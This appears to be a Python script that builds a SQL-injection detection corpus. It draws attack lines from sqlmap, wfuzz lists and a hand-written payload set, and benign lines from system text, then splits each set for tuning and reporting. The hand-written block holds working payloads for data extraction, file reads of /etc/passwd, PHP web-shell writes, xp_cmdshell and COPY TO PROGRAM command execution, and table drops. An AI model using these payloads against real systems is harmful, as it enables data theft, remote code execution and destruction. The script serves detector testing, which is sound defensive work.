#!/usr/bin/env python3
"""Builds the SQL-injection detection corpus under tests/corpus/detect/.

Attacks come from the tools an attacker runs: sqlmap's payload and boundary files
with its tamper scripts applied (the installed sqlmap package), wfuzz's injection
word lists, and a hand-written set per dialect. Benign text is real text found on
the system: manual pages, documentation files, program source lines, plus names
with apostrophes and sentences that use SQL's words.

Every piece is one line, as the client's raw value before the place's encoding:
attack lines may hold percent escapes the attacker chose (tamper output); benign
lines are plain text. Each set is split by a hash of the text into a tuning part
and a reporting part; tune only on the first.

Usage: tools/sqli_corpus.py [--attacks-only] [output directory]   (python3 standard library only,
plus the installed sqlmap for its tamper scripts and payload files)
"""
import glob
import gzip
import hashlib
import os
import random
import re
import subprocess
import sys
import xml.etree.ElementTree as ET

SQLMAP = "/usr/share/sqlmap"
WFUZZ = "/usr/share/wfuzz/wordlist"
ARGS = [a for a in sys.argv[1:] if not a.startswith("--")]
OUT = ARGS[0] if ARGS else os.path.join(
    os.path.dirname(os.path.abspath(__file__)), "..", "tests", "corpus", "detect")

rng = random.Random(20261216)

# Tamper scripts that change what a query parameter carries. Left out: those that
# need an application to decode base64 or backslash escapes (base64encode,
# charunicodeescape), those that touch headers or the parameter list (varnish,
# xforwardedfor, luanginx) and those that only append (sp_password).
TAMPERS = [
    "0eunion", "apostrophemask", "apostrophenullencode", "appendnullbyte", "between",
    "binary", "bluecoat", "chardoubleencode", "charencode", "charunicodeencode",
    "commalesslimit", "commalessmid", "commentbeforeparentheses", "concat2concatws",
    "decentities", "dunion", "equaltolike", "equaltorlike", "escapequotes", "greatest",
    "halfversionedmorekeywords", "hex2char", "hexentities", "htmlencode", "if2case",
    "ifnull2casewhenisnull", "ifnull2ifisnull", "informationschemacomment", "least",
    "lowercase", "misunion", "modsecurityversioned", "modsecurityzeroversioned",
    "multiplespaces", "ord2ascii", "overlongutf8", "overlongutf8more", "percentage",
    "plus2concat", "plus2fnconcat", "randomcase", "randomcomments", "schemasplit",
    "scientific", "sleep2getlock", "space2comment", "space2dash", "space2hash",
    "space2morecomment", "space2morehash", "space2mssqlblank", "space2mssqlhash",
    "space2mysqlblank", "space2mysqldash", "space2plus", "space2randomblank",
    "substring2leftright", "symboliclogical", "unionalltounion", "unmagicquotes",
    "uppercase", "versionedkeywords", "versionedmorekeywords",
]


def load_tampers():
    sys.path.insert(0, SQLMAP)
    import importlib
    from lib.core.data import kb
    with open(os.path.join(SQLMAP, "data", "txt", "keywords.txt")) as f:
        kb.keywords = set(w.strip().upper() for w in f if w.strip() and not w.startswith("#"))
    tampers = {}
    for name in TAMPERS:
        try:
            module = importlib.import_module("tamper." + name)
            tampers[name] = (getattr(module, "__priority__", 0), module.tamper)
        except Exception as e:  # a tamper that does not load is reported, not fatal
            print("tamper %s: %s" % (name, e), file=sys.stderr)
    return tampers


def fill(text, dbms):
    """sqlmap's placeholders with values like those it sends."""
    n = lambda: str(rng.randint(1000, 9999))
    s = lambda k: "".join(rng.choice("abcdefghijklmnopqrstuvwxyz") for _ in range(k))
    delim_a, delim_b = "q" + s(3) + "q", "q" + s(3) + "q"
    queries = {
        "MySQL": "SELECT (CASE WHEN (%s=%s) THEN 1 ELSE 0 END)",
        "PostgreSQL": "SELECT (CASE WHEN (%s=%s) THEN 1 ELSE 0 END)",
        "Microsoft SQL Server": "SELECT (CASE WHEN (%s=%s) THEN '1' ELSE '0' END)",
        "Oracle": "SELECT (CASE WHEN (%s=%s) THEN 1 ELSE 0 END) FROM DUAL",
    }
    inference = rng.choice([
        "%s=%s" % (n(), n()),
        "ORD(MID((SELECT IFNULL(CAST(DATABASE() AS NCHAR),0x20)),1,1))>64",
        "ASCII(SUBSTRING((SELECT COALESCE(CAST(version() AS VARCHAR(10000))::text,(CHR(32)))),1,1))>64",
        "UNICODE(SUBSTRING((SELECT ISNULL(CAST(@@VERSION AS NVARCHAR(4000)),CHAR(32))),1,1))>64",
        "ASCII(SUBSTRC((SELECT NVL(CAST(USER AS VARCHAR(4000)),CHR(32)) FROM DUAL),1,1))>64",
    ])
    query = (queries.get(dbms) or queries["MySQL"]) % (n(), n())
    out = text
    for k in range(6):
        tag = "[RANDNUM%s]" % (k if k else "")
        while tag in out:
            out = out.replace(tag, n(), 1)
    rep = {
        "[RANDSTR]": s(4), "[SLEEPTIME]": str(rng.choice([5, 5, 10])),
        "[DELIMITER_START]": delim_a, "[DELIMITER_STOP]": delim_b,
        "[INFERENCE]": inference, "[QUERY]": query, "[ORIGVALUE]": "1",
        "[GENERIC_SQL_COMMENT]": "-- " + s(4), "[DELAYED]": "",
        "[SPACE_REPLACE]": " ", "[DOLLAR_REPLACE]": "$", "[HASH_REPLACE]": "#",
        "[AT_REPLACE]": "@", "[CHAR]": "NULL", "[ORIGINAL]": "1",
    }
    for k, v in rep.items():
        out = out.replace(k, v)
    return out


def boundaries():
    root = ET.parse(os.path.join(SQLMAP, "data", "xml", "boundaries.xml")).getroot()
    out = []
    for b in root.findall("boundary"):
        level = int(b.findtext("level") or 1)
        if level > 3:
            continue
        out.append({
            "clause": (b.findtext("clause") or "0").split(","),
            "where": (b.findtext("where") or "1").split(","),
            "ptype": b.findtext("ptype") or "1",
            "prefix": b.findtext("prefix") or "",
            "suffix": b.findtext("suffix") or "",
        })
    return out


def union_payloads(comment):
    out = []
    for cols in range(1, 9):
        for char in ("NULL", str(rng.randint(1000, 9999))):
            items = [char] * cols
            items[rng.randrange(cols)] = rng.choice([
                "CONCAT(0x71766a7a71,0x%s,0x7162767171)" % "".join(rng.choice("0123456789abcdef") for _ in range(20)),
                "CHAR(113)+CHAR(118)+CHAR(107)+CHAR(112)+CHAR(113)",
                "'qvkpq'||'abcd'||'qbvqq'",
                "(CHR(113)||CHR(118)||CHR(107)||CHR(112)||CHR(113))",
            ])
            out.append("UNION ALL SELECT " + ",".join(items) + comment)
    return out


def sqlmap_attacks(tampers):
    """Each payload of the test files inside a few of its boundaries, raw and tampered."""
    bounds = boundaries()
    tests = []
    for path in sorted(glob.glob(os.path.join(SQLMAP, "data", "xml", "payloads", "*.xml"))):
        for t in ET.parse(path).getroot().findall("test"):
            req = t.find("request")
            if req is None:
                continue
            details = t.find("details")
            dbms = details.findtext("dbms") if details is not None else ""
            clause = (t.findtext("clause") or "0").split(",")
            where = (t.findtext("where") or "1").split(",")
            payload = req.findtext("payload") or ""
            comment = req.findtext("comment") or ""
            if t.findtext("vector") == "[UNION]":
                for p in union_payloads(fill(comment, dbms) if comment else ""):
                    tests.append((p, "", clause, ["1"], dbms))
                continue
            if payload:
                tests.append((payload, comment, clause, where, dbms))
    attacks = []
    names = sorted(tampers)
    for payload, comment, clause, where, dbms in tests:
        fits = [b for b in bounds
                if ("0" in clause or "0" in b["clause"] or set(clause) & set(b["clause"]))]
        for b in rng.sample(fits, min(3, len(fits))):
            w = rng.choice(where)
            orig = "1" if b["ptype"] in ("1", "6") else rng.choice(["1", "abc", "admin"])
            if w == "2":
                orig = "-" + str(rng.randint(1000, 9999))
            elif w == "3":
                orig = ""
            body = fill(payload, dbms)
            text = orig + fill(b["prefix"], dbms) + " " + body
            if comment:
                text += fill(comment, dbms)
            else:
                text += fill(b["suffix"], dbms)
            attacks.append(("sqlmap", text))
            for name in rng.sample(names, 2):
                out = tamper(tampers, [name], text)
                if out:
                    attacks.append(("sqlmap+" + name, out))
            chain = rng.sample(names, 3)
            out = tamper(tampers, chain, text)
            if out:
                attacks.append(("sqlmap+" + "+".join(chain), out))
    return attacks


def tamper(tampers, chain, text):
    """The chain applied as one --tamper=a,b,c run applies it: higher priority first.
    A '+' that space2plus puts for a blank goes on the wire as is and reaches the
    application as a blank; it is stored as the blank, so that every place encodes
    it as its client would."""
    out = text
    try:
        for name in sorted(chain, key=lambda n: -tampers[n][0]):
            out = tampers[name][1](out)
            if name == "space2plus":
                out = out.replace("+", " ")
    except Exception:
        return None
    return out


SQL_WORD = re.compile(r"(?i)(\b(select|union|or|and|insert|update|delete|drop|exec|execute|waitfor|"
                      r"having|order|group|sleep|benchmark|xp_\w+|sp_\w+|like|into|declare|"
                      r"shutdown|null|char|concat|user|version)\b|'|--|/\*)")


def wfuzz_attacks():
    """Entries of the injection lists that carry SQL: single words, bare punctuation
    and escapes no application decodes (\\x27) are left out."""
    out = []
    for rel in ("Injections/SQL.txt", "vulns/sql_inj.txt", "Injections/All_attack.txt"):
        with open(os.path.join(WFUZZ, rel), encoding="latin-1") as f:
            for line in f:
                e = line.rstrip("\r\n")
                if len(e.strip()) < 5 or "\\x" in e or "<" in e or "../" in e or "..\\" in e:
                    continue
                if not re.search(r"[ '\"()=;#]|%20|--|/\*", e):
                    continue
                if not SQL_WORD.search(e):
                    continue
                if rel.endswith("All_attack.txt") and not re.search(
                        r"(?i)\b(select|union|or|and|insert|drop|exec|waitfor|having|"
                        r"delete|update)\b|'--|'#", e):
                    continue
                for value in ("", "1"):
                    v = e if not value or e[:1] in " '\")" else e
                    out.append(("wfuzz:" + rel, value + v))
    return out


HAND = """\
1 AND SLEEP(5)
1' AND SLEEP(5) AND 'a'='a
1' AND (SELECT * FROM (SELECT(SLEEP(5)))abc)-- -
1 AND BENCHMARK(5000000,MD5(0x41))
1' AND extractvalue(rand(),concat(0x3a,(select version())))-- -
1' AND updatexml(1,concat(0x7e,(SELECT user()),0x7e),1)-- -
1 AND (SELECT 1 FROM(SELECT COUNT(*),CONCAT((SELECT database()),FLOOR(RAND(0)*2))x FROM information_schema.tables GROUP BY x)a)
-1 UNION SELECT 1,group_concat(table_name),3 FROM information_schema.tables WHERE table_schema=database()-- -
1' UNION SELECT username,password FROM users#
1'/*!50000UNION*//*!50000SELECT*/1,2,3-- -
1' INTO OUTFILE '/var/www/html/s.php' LINES TERMINATED BY 0x3c3f706870-- -
1' UNION SELECT LOAD_FILE('/etc/passwd'),2-- -
1;SELECT pg_sleep(5)--
1' AND 1=(SELECT 1 FROM pg_sleep(5))--
1 AND 1=CAST((SELECT version()) AS int)
1' AND 1=CAST(current_user AS int)--
1';COPY (SELECT '') TO PROGRAM 'id'--
1 AND (SELECT CASE WHEN (1=1) THEN pg_sleep(5) ELSE pg_sleep(0) END) IS NULL
1' || (SELECT CASE WHEN (substr(current_user,1,1)='p') THEN pg_sleep(5) ELSE pg_sleep(0) END)--
$$ OR 1=1$$
1 AND 1=(SELECT COUNT(*) FROM generate_series(1,5000000))
1';WAITFOR DELAY '0:0:5'--
1);WAITFOR DELAY '00:00:05'--
1 IF (1=1) WAITFOR DELAY '0:0:5'--
1' AND 1=CONVERT(int,@@version)--
1' AND 1=CONVERT(INT,(SELECT TOP 1 name FROM sysobjects WHERE xtype='U'))--
1'; EXEC master..xp_cmdshell 'ping 127.0.0.1'--
1'; EXEC sp_configure 'show advanced options',1;RECONFIGURE--
1'; DECLARE @q varchar(99);SET @q='\\\\127.0.0.1\\x';EXEC master.dbo.xp_dirtree @q--
1' + (SELECT TOP 1 name FROM sys.databases) + '
1 UNION ALL SELECT NULL,@@version,NULL--
1' AND 1=DBMS_PIPE.RECEIVE_MESSAGE('a',5)--
1' AND 1=(CASE WHEN (1=1) THEN DBMS_PIPE.RECEIVE_MESSAGE('a',5) ELSE 1 END)--
1' AND 1=utl_inaddr.get_host_name((SELECT banner FROM v$version WHERE rownum=1))--
1' AND 1=CTXSYS.DRITHSX.SN(1,(SELECT user FROM dual))--
1' AND (SELECT UPPER(XMLType(CHR(60)||CHR(58)||(SELECT user FROM dual)||CHR(62))) FROM dual) IS NOT NULL--
1'||(SELECT banner FROM v$version WHERE rownum=1)||'
1' UNION SELECT NULL,banner FROM v$version--
1' AND q'[a]'=q'[a]'--
1 AND 1=(SELECT COUNT(*) FROM all_users t1,all_users t2,all_users t3)
1' AND 1=randomblob(500000000)--
1 AND 1=LIKE('ABCDEFG',UPPER(HEX(RANDOMBLOB(500000000/2))))
1' UNION SELECT sql,2 FROM sqlite_master--
1' AND substr((SELECT sqlite_version()),1,1)='3
1' AND 1=load_extension('x')--
' or 1=1 limit 1 -- -
admin' or '1'='1'/*
admin") or ("1"="1
1 or true
' or true--
x' or 1 --
1 AND 5=5
1 AND 5=6
-1 OR 2>1
1 OR 'a'='a'
1 RLIKE (SELECT (CASE WHEN (1=1) THEN 1 ELSE 0x28 END))
1 AND MAKE_SET(5=5,1)
1 AND ELT(5=5,1)
1 ORDER BY 1-- -
1' ORDER BY 3#
1' GROUP BY 1,2,3-- -
1' HAVING 1=1--
1 PROCEDURE ANALYSE(EXTRACTVALUE(1,CONCAT(0x5c,version())),1)
1 AND ROW(1,1)>(SELECT COUNT(*),CONCAT(version(),FLOOR(RAND(0)*2))x FROM information_schema.tables GROUP BY x)
1	AND	1=1
1%0aAND%0a1=1
1%a0AND%a01=1
1%0cOR%0c1=1--
%27%20OR%20%271%27%3D%271
%2527%2520OR%25201%253D1--
%u0027%u0020or%u00201=1--
1'%09and%09'1'='1
1'/**/OR/**/1/**/=/**/1#
1'/**/UN/**/ION/**/SEL/**/ECT/**/1,2--
1' /*!UNION*/ /*!SELECT*/ 1,2-- -
1' /*!12345UNION*/ /*!12345SELECT*/ 1,2-- -
1'%23%0Aunion%23%0Aselect%23%0A1,2--
1'--%0Aunion--%0Aselect--%0A1,2--
-1' UnIoN SeLeCt 1,2-- -
1' uNiOn aLl sElEcT nUlL,nUlL-- -
1 oR 1=1
1 && 1=1
1' || '1'='1
' or ''='
'='
'or 1#
1;DROP TABLE users--
1'; INSERT INTO users(name) VALUES('x')--
1'; UPDATE users SET role='admin' WHERE name='bob'--
1'; DELETE FROM users--
1'; TRUNCATE TABLE logs--
1'; SHUTDOWN--
1 AND ASCII(SUBSTRING((SELECT password FROM users LIMIT 1),1,1))>97
1 AND (SELECT SUBSTRING(password,1,1) FROM users WHERE id=1)='a'
1' AND (SELECT 'x' FROM users LIMIT 1)='x
1 AND EXISTS(SELECT * FROM users)
1' AND 1 IN (SELECT 1)--
(SELECT 1)
(SELECT CONCAT(0x71,version(),0x71))
1*(SELECT 1 FROM (SELECT SLEEP(5))a)
IF(1=1,SLEEP(5),0)
1 AND IF(1=1,SLEEP(5),0)
1' AND IIF(1=1,1,0)=1--
1 AND 0x41=0x41
1 AND 0b1=0b1
1 AND 1e0=1e0
1 AND NOT 1=2
1 XOR 1=1
1' AND 'a' LIKE 'a
1 AND 1 BETWEEN 0 AND 2
1 AND 'abc' REGEXP '^a'
1' AND 1=1 UNION ALL SELECT 1,NULL,'<?php system($_GET[c]);?>' INTO OUTFILE '/tmp/x.php'#
' AND 1=0 UNION SELECT 1,2,@@version#
1' AND (SELECT 2 FROM DUAL WHERE 1=1)=2--
1\\' AND 1=1-- -
1%bf%27 OR 1=1-- -
1%00' OR 1=1-- -
1 AND GTID_SUBSET(CONCAT(0x71,(SELECT version())),1)
1 AND JSON_KEYS((SELECT CONVERT((SELECT version()) USING utf8)))
1 AND EXP(~(SELECT * FROM (SELECT user())x))
1 AND polygon((select * from(select * from(select user())a)b))
1' AND 1=(SELECT get_lock('a',5))--
"""


def hand_attacks():
    return [("handwritten", line) for line in HAND.splitlines() if line.strip()]


# ---------------------------------------------------------------------------
# Benign text

def man_lines(limit_pages):
    pages = sorted(p for p in glob.glob("/usr/share/man/man[158]/*.gz")
                   if not os.path.basename(p).startswith("gcloud"))
    rng_pages = random.Random(7)
    rng_pages.shuffle(pages)
    env = dict(os.environ, MANWIDTH="100", LC_ALL="C.UTF-8")

    def render(path):
        try:
            text = subprocess.run(["man", "-P", "cat", "-l", path], capture_output=True,
                                  env=env, timeout=5).stdout.decode("utf-8", "replace")
        except Exception:
            return []
        return paragraphs(re.sub(r".\x08", "", text), "man:" + os.path.basename(path))

    # man spends most of its time waiting: render a few pages at once.
    from concurrent.futures import ThreadPoolExecutor
    with ThreadPoolExecutor(6) as pool:
        return [piece for pieces in pool.map(render, pages[:limit_pages]) for piece in pieces]


def paragraphs(text, source):
    """Pieces of 20 to 300 characters: paragraphs joined, long ones cut at sentences."""
    out = []
    for para in re.split(r"\n\s*\n", text):
        p = " ".join(para.split())
        if len(p) < 20:
            continue
        while len(p) > 300:
            cut = p.rfind(". ", 0, 300)
            cut = cut + 1 if cut > 40 else 300
            out.append((source, p[:cut].strip()))
            p = p[cut:].strip()
        if len(p) >= 20:
            out.append((source, p))
    return out


def doc_lines(limit):
    files = sorted(glob.glob("/usr/share/doc/*/README*") + glob.glob("/usr/share/doc/*/*.txt") +
                   glob.glob("/usr/share/doc/*/copyright") + glob.glob("/usr/share/doc/*/NEWS*"))
    out = []
    for path in files:
        try:
            if path.endswith(".gz"):
                text = gzip.open(path).read().decode("utf-8", "replace")
            else:
                text = open(path, encoding="utf-8", errors="replace").read()
        except Exception:
            continue
        out += paragraphs(text[:20000], "doc:" + path.split("/")[4])
        if len(out) >= limit:
            break
    return out[:limit]


def code_lines(limit):
    """Lines of program source (Python's library), many with quotes, 'or' and '=='."""
    out = []
    for path in sorted(glob.glob("/usr/lib/python3*/**/*.py", recursive=True)):
        if "/test" in path:
            continue
        try:
            lines = open(path, encoding="utf-8", errors="replace").read().splitlines()
        except Exception:
            continue
        for line in lines:
            s = line.strip()
            if 25 <= len(s) <= 200 and re.search(r"'|\"|\bor\b|\band\b|==|#", s):
                out.append(("code:" + os.path.basename(path), s))
        if len(out) >= limit * 4:
            break
    rng_code = random.Random(11)
    rng_code.shuffle(out)
    return out[:limit]


FIRST = ["Mary", "Sean", "Liam", "Aoife", "Dominic", "Chiara", "Jean", "Anne", "Marco", "Tess",
         "Patrick", "Siobhan", "Luca", "Noel", "Rosa", "Conor", "Eileen", "Pierre", "Gina", "Kate"]
LAST = ["O'Brien", "O'Neill", "O'Connor", "O'Reilly", "D'Angelo", "D'Arcy", "O'Sullivan",
        "Dell'Acqua", "L'Amour", "O'Hara", "D'Souza", "N'Diaye", "O'Malley", "Dall'Ara",
        "Sant'Angelo", "d'Artagnan", "O'Donnell", "M'Bala", "O'Keeffe", "D'Onofrio"]


def name_lines():
    out = []
    for f in FIRST:
        for l in LAST:
            out.append(("names", f + " " + l))
    for l in LAST:
        out.append(("names", l + "'s bakery"))
        out.append(("names", "Dear Mr " + l + ", thanks for your order"))
    return out


SENTENCES = [
    "Please select the union station exit and drop me a line, or call me later",
    "select a union rep",
    "drop me a line, or call",
    "I'd like to select one or two items from the menu",
    "Union members will select a new delegate; drop-off is at 5",
    "Where's the 'select all' button? It's gone or hidden",
    "Order by Friday and it'll arrive Monday -- or so they say.",
    "Can I update my address or delete my account?",
    "She said 'yes' or 'no' -- nothing else",
    "the union of two sets, or their intersection",
    "We're #1 in town and don't you forget it",
    "Don't drop the table! Or the chairs.",
    "Insert coin and select a drink",
    "Rock 'n' roll or jazz? Either's fine",
    "x > 5 and y < 3 in the range check",
    "It's 5 o'clock somewhere; sleep (8 hours) or coffee",
    "Execute order 66, or don't",
    "The CASE files: when the union called, then what?",
    "select * from my heart where love = 'true'",
    "My sister's cat's toy",
    "50% off on shoes and 'select' bags",
    "Having fun? Order by phone or online",
    "Group by group we walked into town",
    "They'll drop by at 1; or 2 if it rains",
    "from 1 to 10, or 1 = best",
    "It's 'between' you and me",
    "Is 1 < 2? Of course",
    "John's and Mary's rooms are on the 2nd floor",
    "Tom & Jerry; union jack; select few",
    "Shut down the laptop and sleep well",
]


def sentence_lines():
    out = [("sentences", s) for s in SENTENCES]
    words = ["select", "union", "drop", "or", "and", "order", "by", "from", "where", "table",
             "insert", "update", "delete", "group", "having", "like", "into", "case", "when"]
    fillers = ["the", "a", "my", "your", "new", "old", "best", "quick", "it's", "don't",
               "we'll", "O'Neil's", "'quoted'", "5", "10", "(maybe)", "--", "#2", "it", "us"]
    r = random.Random(3)
    for _ in range(400):
        n = r.randint(4, 12)
        out.append(("sentences", " ".join(r.choice(words if r.random() < 0.4 else fillers)
                                          for _ in range(n))))
    return out


def split_of(text):
    return "tune" if hashlib.sha1(text.encode("utf-8", "surrogateescape")).digest()[0] % 2 == 0 else "report"


def clean(text, keep_percent):
    # One piece per line: line ends and tabs become their escapes in attacks (as the
    # client would send them) and blanks in benign text.
    if keep_percent:
        return text.replace("\r", "%0D").replace("\n", "%0A").replace("\t", "%09")
    return " ".join(text.split())


def write(kind, items, keep_percent):
    seen = set()
    parts = {"tune": [], "report": []}
    for source, text in items:
        t = clean(text, keep_percent)
        if not t or t in seen:
            continue
        seen.add(t)
        parts[split_of(t)].append(t)
    for part, lines in parts.items():
        path = os.path.join(OUT, "sqli-%s-%s.txt" % (kind, part))
        with open(path, "w", encoding="utf-8", errors="surrogateescape") as f:
            for line in lines:
                f.write(line + "\n")
        print("%s: %d" % (path, len(lines)))


def main():
    os.makedirs(OUT, exist_ok=True)
    tampers = load_tampers()
    attacks = sqlmap_attacks(tampers) + wfuzz_attacks() + hand_attacks()
    write("attack", attacks, True)
    if "--attacks-only" in sys.argv:
        return
    benign = (man_lines(120) + doc_lines(2500) + code_lines(1500) + name_lines() +
              sentence_lines())
    write("benign", benign, False)


if __name__ == "__main__":
    main()
